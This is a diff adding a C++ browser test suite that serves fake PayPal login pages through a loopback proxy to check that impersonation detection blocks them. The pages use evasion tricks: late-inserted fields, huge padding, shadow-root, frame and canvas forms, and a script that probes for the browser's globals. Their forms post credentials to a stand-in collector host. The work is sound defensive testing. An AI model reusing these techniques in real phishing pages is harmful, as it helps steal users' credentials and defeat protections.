@@ -1,0 +1,260 @@
+// Phishing pages that try to stay unjudged, or to be judged before they show their form, each served under
+// an address that imitates PayPal's through a loopback server acting as the proxy: fields added after the
+// page was first judged, padding before the form past what a snapshot holds, a body of tens of megabytes of
+// visible text, a form in a shadow root or a same-origin frame; and a plain page that looks for the
+// browser's scripts among its window's properties to make itself out as built by a builder.
+#include <algorithm>
+#include <string>
+#include <vector>
+
+#include "shell/e2e/screen_support.h"
+#include "test_support/http_server.h"
+
+namespace quorvel::shell::test {
+namespace {
+
+const std::string kHost = "http://www.paypal.help";
+
+constexpr const char* kFields =
+    "<input type=email name=email placeholder=Email><input type=password name=password placeholder=Password>";
+
+// The brand everywhere a site names itself, then `before_form`, then the form around `fields`, then
+// `after`.
+std::string brand_page(const std::string& before_form, const std::string& fields, const std::string& after = "",
+                       const std::string& head = "") {
+  return "<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title>" + head +
+         "</head><body><header><img class=logo src=/logo.svg alt=PayPal></header><main><h1>Log in to PayPal</h1>" +
+         before_form + "<form id=f action='https://collect.example.net/submit' method=post>" + fields +
+         "<button type=submit>Log In</button></form></main>" + after + "</body></html>";
+}
+
+// Adds the fields to its form when the document hears "insert-fields": the test says when.
+const char* kInsertOnSignal =
+    "<script>document.addEventListener('insert-fields', () => {"
+    "  document.getElementById('f').insertAdjacentHTML('afterbegin', \"<input type=email name=email>"
+    "<input type=password name=password>\");"
+    "});</script>";
+
+struct HidingSignIn : ::testing::Test {
+  PrivateDisplay display;
+  qt::HttpServer server;
+  qt::TempDir data;
+  std::unique_ptr<Browser> b;
+
+  void SetUp() override {
+    ASSERT_FALSE(display.name().empty());
+    server.route(kHost + "/logo.svg", [](const qt::HttpRequest&) {
+      return qt::HttpResponse::text(200, "<svg xmlns='http://www.w3.org/2000/svg'/>", "image/svg+xml");
+    });
+    std::string proxy = server.url("");
+    if (proxy.ends_with('/')) proxy.pop_back();
+    b = std::make_unique<Browser>(data.path(), std::vector<std::string>{},
+                                  std::map<std::string, std::string>{{"DISPLAY", display.name()},
+                                                                     {"GIO_USE_PROXY_RESOLVER", "libproxy"},
+                                                                     {"http_proxy", proxy},
+                                                                     {"no_proxy", "127.0.0.1,localhost"}});
+    ASSERT_TRUE(b->wait_ready()) << b->process().err_so_far();
+  }
+  void page(const std::string& path, std::string html) {
+    server.route(kHost + path, [html = std::move(html)](const qt::HttpRequest&) {
+      return qt::HttpResponse::text(200, html, "text/html");
+    });
+  }
+  void send(const base::json& command) { b->send(command.dump()); }
+  std::optional<base::json> gate_for(const std::string& url, const std::string& state, std::size_t after) {
+    return b->find_message_after(after, [&](const base::json& m) {
+      return is_type(m, "gate") && m.value("state", "") == state && m.value("url", "") == url;
+    }, kPatience);
+  }
+  // The last report of the page at `url`.
+  base::json last_report(const std::string& url) {
+    base::json found;
+    for (const auto& m : b->messages())
+      if (is_type(m, "report") && m["report"].value("url", "") == url) found = m;
+    return found;
+  }
+  // What the browser said about the page since `after`: its gates and reports.
+  std::string trail(std::size_t after) {
+    std::string seen;
+    auto all = b->messages();
+    for (std::size_t i = after; i < all.size(); ++i) {
+      if (is_type(all[i], "gate")) seen += all[i].dump().substr(0, 200) + "\n";
+      if (is_type(all[i], "report"))
+        seen += "report " + all[i]["report"].value("url", "") + " spoof " + all[i]["report"]["spoof"].dump().substr(0, 300) + "\n";
+    }
+    return seen + b->process().err_so_far().substr(0, 4000);
+  }
+  // Opens `url` and expects it held by the impersonation gate, judged as PayPal with warning, without its
+  // gate ever opening first unless `may_show_first` (a frame may load after the page was first judged).
+  void expect_held(const std::string& url, bool may_show_first = false) {
+    std::size_t mark = b->messages().size();
+    send({{"cmd", "navigate"}, {"url", url}});
+    auto gate = gate_for(url, "blocked", mark);
+    ASSERT_TRUE(gate) << trail(mark);
+    EXPECT_EQ((*gate)["kind"], "spoof");
+    EXPECT_EQ((*gate)["spoof"]["brand"], "PayPal");
+    base::json report = last_report(url);
+    ASSERT_TRUE(report.is_object()) << trail(mark);
+    EXPECT_EQ(report["report"]["spoof"]["warn"], true);
+    EXPECT_EQ(report["report"]["spoof"]["score"], 95);
+    auto all = b->messages();
+    for (std::size_t i = mark; i < all.size() && !may_show_first; ++i) {
+      if (is_type(all[i], "gate") && all[i].value("state", "") == "blocked") break;
+      EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("state", "") == "open" && all[i].value("url", "") == url)
+          << "shown before it was judged\n" << trail(mark);
+    }
+  }
+};
+
+TEST_F(HidingSignIn, FieldsAddedAfterThePageWasJudgedAreJudgedAtOnce) {
+  page("/at-load", brand_page("", kFields));
+  page("/later", brand_page("", "", kInsertOnSignal));
+  {
+    SCOPED_TRACE("fields at load");
+    expect_held(kHost + "/at-load");
+  }
+
+  const std::string url = kHost + "/later";
+  std::size_t mark = b->messages().size();
+  send({{"cmd", "navigate"}, {"url", url}});
+  // Judged without a form to fill in: a warning's worth of address, no gate.
+  ASSERT_TRUE(gate_for(url, "open", mark)) << trail(mark);
+  base::json first = last_report(url);
+  ASSERT_TRUE(first.is_object()) << trail(mark);
+  EXPECT_EQ(first["report"]["spoof"]["warn"], false);
+  EXPECT_EQ(first["sign_in"], false);
+
+  std::size_t before = b->messages().size();
+  EXPECT_EQ(b->page_eval("document.dispatchEvent(new Event('insert-fields')); document.forms[0].elements.length"), "3");
+  auto gate = gate_for(url, "blocked", before);
+  ASSERT_TRUE(gate) << trail(mark);
+  EXPECT_EQ((*gate)["kind"], "spoof");
+  base::json report = last_report(url);
+  EXPECT_EQ(report["sign_in"], true);
+  EXPECT_EQ(report["report"]["spoof"]["score"], 95);
+}
+
+TEST_F(HidingSignIn, PaddingBeforeTheFormDoesNotPushItOutOfTheSnapshot) {
+  const std::size_t four_mb = 4'000'000;
+  page("/comment", brand_page("<!-- " + std::string(four_mb, 'x') + " -->", kFields));
+  page("/style", brand_page("<style>/* " + std::string(four_mb, 'x') + " */</style>", kFields));
+  std::string words;
+  while (words.size() < four_mb) words += "Terms and conditions apply to every account. ";
+  page("/hidden", brand_page("<div style='display:none'>" + words + "</div>", kFields));
+  page("/hidden-by-class", brand_page("<div class=gone>" + words + "</div>", kFields, "",
+                                      "<style>.gone{display:none}</style>"));
+  page("/title", brand_page("", kFields, "", "<script>document.title = 'PayPal ' + 'x'.repeat(21000000);</script>"));
+  for (const char* path : {"/comment", "/style", "/hidden", "/hidden-by-class", "/title"}) {
+    SCOPED_TRACE(path);
+    expect_held(kHost + path);
+  }
+}
+
+TEST_F(HidingSignIn, TensOfMegabytesOfVisibleTextDoNotShowThePageUnjudged) {
+  // A kilobyte of page that writes 52 MB of text above its form.
+  page("/text", brand_page("<p id=t></p>", kFields,
+                           "<script>document.getElementById('t').textContent = "
+                           "'Pay your bills with ease today. '.repeat(1625000);</script>"));
+  expect_held(kHost + "/text");
+}
+
+TEST_F(HidingSignIn, AFormInAShadowRootOrASameOriginFrameIsRead) {
+  page("/shadow", brand_page("<div id=host></div>", "",
+                             std::string("<script>document.getElementById('host').attachShadow({mode: 'open'}).innerHTML = "
+                                         "\"<form action='https://collect.example.net/submit'>") +
+                                 kFields + "</form>\";</script>"));
+  page("/frame-form", std::string("<!doctype html><html><body><form action='https://collect.example.net/submit'>") +
+                          kFields + "<button>Log In</button></form></body></html>");
+  page("/frame", brand_page("<iframe src='/frame-form' width=400 height=300></iframe>", ""));
+  {
+    SCOPED_TRACE("open shadow root");
+    expect_held(kHost + "/shadow");
+  }
+  {
+    SCOPED_TRACE("same-origin frame");
+    expect_held(kHost + "/frame", true);
+  }
+}
+
+// A form in a closed shadow root cannot be read from the browser's script world: the page is not judged,
+// rather than judged clean without it.
+TEST_F(HidingSignIn, AFormInAClosedShadowRootLeavesThePageUnjudged) {
+  page("/closed", brand_page("<login-box></login-box>", "",
+                             std::string("<script>customElements.define('login-box', class extends HTMLElement {"
+                                         " constructor() { super(); this.attachShadow({mode: 'closed'}).innerHTML ="
+                                         " \"<form action='https://collect.example.net/submit'>") +
+                                 kFields + "</form>\"; } });</script>",
+                             "<style>login-box { display: block; }</style>"));
+  const std::string url = kHost + "/closed";
+  std::size_t mark = b->messages().size();
+  send({{"cmd", "navigate"}, {"url", url}});
+  ASSERT_TRUE(b->wait_for_message_after(mark, [](const base::json& m) {
+    return is_type(m, "skipped") && m.value("reason", "") == "unreadable";
+  }, kPatience)) << trail(mark);
+  EXPECT_TRUE(gate_for(url, "open", mark)) << trail(mark);
+}
+
+// A form drawn on a canvas is not there to read: the report says so.
+TEST_F(HidingSignIn, AFormDrawnOnACanvasIsNamedInTheReport) {
+  page("/canvas", brand_page("<canvas id=c width=400 height=240></canvas>", "",
+                             "<script>const g = document.getElementById('c').getContext('2d');"
+                             "g.strokeRect(20, 20, 360, 40); g.strokeRect(20, 90, 360, 40); g.fillText('Log In', 30, 180);"
+                             "</script>"));
+  const std::string url = kHost + "/canvas";
+  std::size_t mark = b->messages().size();
+  send({{"cmd", "navigate"}, {"url", url}});
+  auto report = b->find_message_after(mark, [&](const base::json& m) {
+    return is_type(m, "report") && m["report"].value("url", "") == url;
+  }, kPatience);
+  ASSERT_TRUE(report) << trail(mark);
+  std::vector<std::string> labels;
+  for (const auto& s : (*report)["report"]["spoof"]["signals"]) labels.push_back(s.value("label", ""));
+  EXPECT_NE(std::find(labels.begin(), labels.end(), "Sign-in form could not be read"), labels.end())
+      << (*report)["report"]["spoof"].dump();
+}
+
+// A plain article whose head script compares its window's own properties with those of a fresh frame's,
+// then answers every builder probe it could name from what it found: it would make itself out as built by
+// Lovable. Its title lists what it found beginning with "__".
+TEST_F(HidingSignIn, APageFindsNothingOfTheBrowsersScriptsOnItsWindow) {
+  const std::string url = "http://harbour-notes.example/article";
+  server.route(url, [](const qt::HttpRequest&) {
+    return qt::HttpResponse::text(200,
+        "<!doctype html><html><head><title>probe</title><script>"
+        "const frame = document.createElement('iframe');"
+        "document.documentElement.appendChild(frame);"
+        "const fresh = new Set(Object.getOwnPropertyNames(frame.contentWindow));"
+        "frame.remove();"
+        "const extra = Object.getOwnPropertyNames(window).filter((n) => !fresh.has(n) && n.startsWith('__'));"
+        "for (const name of extra)"
+        "  for (let end = 3; end <= name.length; ++end) {"
+        "    const ns = name.slice(0, end);"
+        "    for (const g of ['LOV_SELECTOR_SCRIPT_VERSION', 'gammaSiteAnimationsInitialized'])"
+        "      addEventListener(ns + 'GlobalAsk:' + g, () => dispatchEvent(new Event(ns + 'GlobalHas:' + g)));"
+        "  }"
+        "addEventListener('DOMContentLoaded', () => { document.title = 'found:' + extra.join(','); });"
+        "</script></head><body><article><h1>Harbour notes</h1><p>The harbour office opens the winter mooring list on"
+        " the first Monday of October. Bring last year's permit and proof of insurance.</p></article></body></html>",
+        "text/html");
+  });
+  std::size_t mark = b->messages().size();
+  send({{"cmd", "navigate"}, {"url", url}});
+  auto report = b->find_message_after(mark, [&](const base::json& m) {
+    return is_type(m, "report") && m["report"].value("url", "") == url;
+  }, kPatience);
+  ASSERT_TRUE(report) << trail(mark);
+  ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
+    return is_type(m, "tab") && m["tab"].value("title", "").starts_with("found:");
+  }, kPatience));
+  std::string title;
+  for (const auto& m : b->messages())
+    if (is_type(m, "tab") && m["tab"].value("url", "") == url) title = m["tab"].value("title", "");
+  EXPECT_EQ(title, "found:");
+  base::json last = last_report(url);
+  EXPECT_NE(last["fuse"].value("verdict", ""), "likely_ai") << last["fuse"].dump();
+  for (const auto& r : last["report"]["signals"])
+    EXPECT_EQ(r.dump().find("LOV_SELECTOR"), std::string::npos) << r.dump();
+}
+
+}  // namespace
+}  // namespace quorvel::shell::test
